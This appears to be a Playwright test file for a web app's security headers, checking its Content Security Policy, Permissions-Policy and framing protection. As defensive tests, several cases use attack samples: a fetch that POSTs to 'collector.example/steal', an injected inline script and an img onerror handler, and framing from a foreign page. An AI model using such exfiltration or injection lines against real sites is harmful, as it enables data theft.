import type { Page } from '@playwright/test';
import { logInOnTop } from './accounts_support';
import { cardFace, openMyCard } from './card_support';
import { brandCards } from './catalogue_support';
import { demoPassword, expect, test } from './support';

/** Every refusal of the page's security policy, as the console and the page's own events report them. */
function policyViolations(page: Page): string[] {
  const seen: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) seen.push(message.text());
  });
  void page.addInitScript(() =>
    document.addEventListener('securitypolicyviolation', (event) =>
      console.error(`Content Security Policy: ${event.violatedDirective} refused ${event.blockedURI}`),
    ),
  );
  return seen;
}

test('the app runs its screens, its database and its worker without one refusal of its security policy', async ({
  page,
}) => {
  const violations = policyViolations(page);
  const answer = await page.goto('/login');
  expect(answer?.headers()['content-security-policy']).toContain("script-src 'self' 'sha256-");
  expect(answer?.headers()['content-security-policy']).not.toContain("'unsafe-inline' 'wasm");
  await logInOnTop(page, 'approved@korelo.demo', demoPassword);
  await expect(brandCards(page).first()).toBeVisible();
  await openMyCard(page);
  await expect(cardFace(page)).toBeVisible();
  await page.evaluate(async () => {
    await navigator.serviceWorker.ready;
  });
  // The splash's inline clock ran: its hash is in the policy.
  expect(await page.evaluate(() => typeof window.__splashStartedAt)).toBe('number');
  expect(violations).toEqual([]);
});

test('a script slipped into the page can send nothing to another site, nor use the microphone', async ({
  page,
}) => {
  const policyLines: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Permissions-Policy') || message.text().includes('Permissions policy'))
      policyLines.push(message.text());
  });
  const violations = policyViolations(page);
  const answer = await page.goto('/login');
  expect(answer?.headers()['permissions-policy']).toMatch(
    /^camera=\(self\), geolocation=\(self\), web-share=\(self\), clipboard-write=\(self\), .*microphone=\(\)/,
  );
  await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
  const outcome = await page.evaluate(async () => {
    const sent = await fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    );
    // Chromium tells what the page's policy allows.
    const policy = (document as unknown as { featurePolicy: { allowsFeature(name: string): boolean } })
      .featurePolicy;
    const allowed = ['camera', 'geolocation', 'microphone', 'usb', 'payment'].filter((name) =>
      policy.allowsFeature(name),
    );
    return { sent, allowed };
  });
  expect(outcome).toEqual({ sent: 'refused', allowed: ['camera', 'geolocation'] });
  await expect.poll(() => violations.some((line) => line.includes('connect-src'))).toBe(true);
  // Every feature the policy names is one the browser knows, but Web Share: Chromium on a Linux desktop has
  // none, Chrome on a phone has it.
  expect(policyLines.filter((line) => !line.includes("'web-share'"))).toEqual([]);
});

test('a script slipped into the page is refused', async ({ page }) => {
  const violations = policyViolations(page);
  await page.goto('/login');
  await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.injected = true;';
    document.head.append(script);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.injected = true;');
    handler.src = 'data:,';
    document.body.append(handler);
  });
  // Both were refused, each told by the page's own listener; only then could the handler have run.
  await expect
    .poll(() => violations.filter((line) => line.startsWith('Content Security Policy: ')).length)
    .toBeGreaterThanOrEqual(2);
  expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected === true)).toBe(
    false,
  );
  expect(violations.every((line) => line.includes('script-src'))).toBe(true);
});

test('a page on another site cannot show the app in a frame', async ({ page, baseURL }) => {
  await page.route('http://elsewhere.example/', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><iframe id="app" src="${baseURL}/login" width="360" height="690"></iframe>`,
    }),
  );
  await page.goto('http://elsewhere.example/');
  const frame = page.frames().find((f) => f !== page.mainFrame());
  // The browser shows its own error page in the frame instead of the app.
  await expect.poll(() => frame?.url()).toBe('chrome-error://chromewebdata/');
  expect(await frame?.locator('#root').count()).toBe(0);
});

test('a browser names itself "web" and sends its system version, the same in every fresh install', async ({
  browser,
}) => {
  const deviceHeaders = async (): Promise<string[]> => {
    const context = await browser.newContext();
    const page = await context.newPage();
    const call = page.waitForRequest((request) => request.url().includes('/api/top-vendors'));
    await page.goto('/welcome');
    const headers = (await call).headers();
    await context.close();
    return [headers.device_type ?? '', headers.device_id ?? ''];
  };
  const first = await deviceHeaders();
  expect(first[0]).toBe('web');
  expect(first[1]).not.toBe('');
  expect(await deviceHeaders()).toEqual(first);
});
